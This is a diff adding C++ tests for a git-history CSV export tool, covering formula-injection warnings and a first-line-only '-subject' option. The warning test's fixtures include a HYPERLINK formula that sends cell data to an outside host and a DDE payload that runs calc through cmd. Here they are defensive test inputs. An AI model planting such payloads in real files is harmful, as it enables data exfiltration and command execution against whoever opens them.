@@ -144,6 +144,122 @@ TEST(Export, FullDeviceFailsOnTheHeader) {
             "DATE TIME ERROR write CSV header: write /dev/full: no space left on device\n");
 }
 
+// The file keeps every cell as it is; the log says how many a spreadsheet would run, and where
+// the first is. Messages that start like a list item do not count.
+TEST(Export, WarnsOfCellsThatASpreadsheetWouldRun) {
+  const std::string hostile = "=HYPERLINK(\"https://example.net/?\"&C2,\"x\")";
+  const struct {
+    std::string name;
+    std::vector<std::vector<std::string>> commits;  // message, author name, author email
+    std::string warn;
+  } cases[] = {
+      {"ListLikeMessages",
+       {{"Initial import", "Alice", "alice@example.com"},
+        {"- update (docs)\n\n- and more", "Bob", "bob@example.com"},
+        {"-d option to attach", "Bob", "bob@example.com"},
+        {"+ tests", "Bob", "bob@example.com"},
+        {"@reviewer thanks", "Bob", "bob@example.com"}},
+       ""},
+      {"Hostile",
+       {{"Initial import", "Alice", "alice@example.com"},
+        {"- update (docs)", hostile, "eve@example.com"},
+        {"-d option to attach", "Bob", "-bob@example.com"},
+        {"@SUM(1+1)*cmd|' /C calc'!A0\n\nbody", "@home", "at@example.com"},
+        {"ordinary", "Carol", "carol@example.com"}},
+       "DATE TIME WARN a spreadsheet would run cells of this file as formulas; import it as "
+       "README's \"Opening the file in a spreadsheet\" says cells=4 first_line=3\n"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    GitRepo repo;
+    int day = 1;
+    for (const auto& commit : c.commits) {
+      repo.Commit(commit[0], commit[1], commit[2],
+                  platform::Sprintf("2024-01-%02dT10:00:00Z", day++));
+    }
+    // -subject cuts messages after their first line, where no function call can continue.
+    for (const std::vector<std::string>& options :
+         {std::vector<std::string>{}, std::vector<std::string>{"-subject"}}) {
+      std::vector<std::string> args{"export"};
+      args.insert(args.end(), options.begin(), options.end());
+      const RunResult r = repo.Chronoset(args);
+      EXPECT_EQ(r.Status, 0);
+      EXPECT_EQ(MaskLogTimes(r.Stderr),
+                "DATE TIME INFO exported commits count=5 output=stdout\n" + c.warn);
+      if (!c.warn.empty()) {
+        EXPECT_NE(r.Stdout.find(",\"=HYPERLINK(\"\"https://example.net/?\"\"&C2,\"\"x\"\")\","),
+                  std::string::npos);
+      }
+    }
+  }
+}
+
+// -subject: each message up to its first line feed, every other byte as without it; apply takes
+// the file as it takes any other.
+TEST(Export, SubjectKeepsTheFirstLineOfEachMessage) {
+  GitRepo repo;
+  RawCommit c;
+  std::vector<std::string> hashes;
+  const struct {
+    std::string message;  // as stored
+    std::string cell;     // with -subject
+  } messages[] = {
+      {"one line\n", "one line"},
+      {"subject, \"quoted\"\n\nbody\nmore\n", "subject, \"\"quoted\"\""},
+      {"\nfirst line blank\n", ""},
+      {"crlf\r\nsecond\r\n", "crlf\r"},
+      {"", ""},
+      {"no final line feed", "no final line feed"},
+  };
+  std::string expected =
+      "\"hash\",\"author_name\",\"author_email\",\"author_date\",\"committer_date\",\"message\"\n";
+  for (const auto& m : messages) {
+    c.parents = hashes.empty() ? std::vector<std::string>{} : std::vector{hashes.back()};
+    c.message = m.message;
+    hashes.push_back(MakeCommit(repo, c));
+    expected += "\"" + hashes.back() +
+                "\",\"Alice\",\"alice@example.com\",\"2024-01-02T03:04:05+02:00\","
+                "\"2024-01-02T03:04:05+02:00\",\"" +
+                m.cell + "\"\n";
+  }
+  repo.Git({"update-ref", "refs/heads/main", hashes.back()});
+  const std::string csv = repo.Tmp("commits.csv");
+  RunResult r = repo.Chronoset({"export", "-subject", "-o", csv});
+  EXPECT_EQ(r.Status, 0);
+  EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME INFO exported commits count=6 output=" + csv + "\n");
+  EXPECT_EQ(ReadWholeFile(csv), expected);
+  const std::string whole = repo.Chronoset({"export", "-subject=false"}).Stdout;
+  EXPECT_NE(whole.find("\"subject, \"\"quoted\"\"\n\nbody\nmore\""), std::string::npos);
+
+  const std::string state = RepoState(repo);
+  r = repo.Chronoset({"apply", "-file", csv});
+  EXPECT_EQ(r.Status, 0);
+  EXPECT_EQ(MaskLogTimes(r.Stderr), "DATE TIME INFO nothing to do\n");
+  EXPECT_EQ(RepoState(repo), state);
+
+  // A new name and message in the second row: it and its descendants are recreated, each with
+  // its whole message as stored.
+  std::string edited = expected;
+  ASSERT_EQ(ReplaceAll(edited, "\"subject, \"\"quoted\"\"\"\n", "\"an edited message\"\n"), 1u);
+  ASSERT_EQ(ReplaceAll(edited, hashes[1] + "\",\"Alice\"", hashes[1] + "\",\"Alice Edited\""), 1u);
+  WriteWholeFile(csv, edited);
+  r = repo.Chronoset({"apply", "-file", csv});
+  EXPECT_EQ(r.Status, 0) << r.Stderr;
+  EXPECT_NE(r.Stderr.find(" commits=6 changed=1 "), std::string::npos) << r.Stderr;
+  // The whole export again: new hashes from the second row on, the new name, the same messages.
+  std::string expectedWhole = whole;
+  const std::string now = repo.Git({"rev-list", "--reverse", "HEAD"});
+  for (std::size_t i = 1; i < hashes.size(); ++i)
+    ASSERT_EQ(ReplaceAll(expectedWhole, hashes[i], now.substr(41 * i, 40)), 1u);
+  ASSERT_EQ(ReplaceAll(expectedWhole,
+                       "\",\"Alice\",\"alice@example.com\",\"2024-01-02T03:04:05+02:00\","
+                       "\"2024-01-02T03:04:05+02:00\",\"subject",
+                       "\",\"Alice Edited\",\"alice@example.com\",\"2024-01-02T03:04:05+02:00\","
+                       "\"2024-01-02T03:04:05+02:00\",\"subject"),
+            1u);
+  EXPECT_EQ(repo.Chronoset({"export"}).Stdout, expectedWhole);
+}
+
 // git never prints such dates, but a broken or foreign git must not produce a broken file.
 TEST(Export, DateThatIsNotRfc3339StopsTheExport) {
   GitRepo repo;
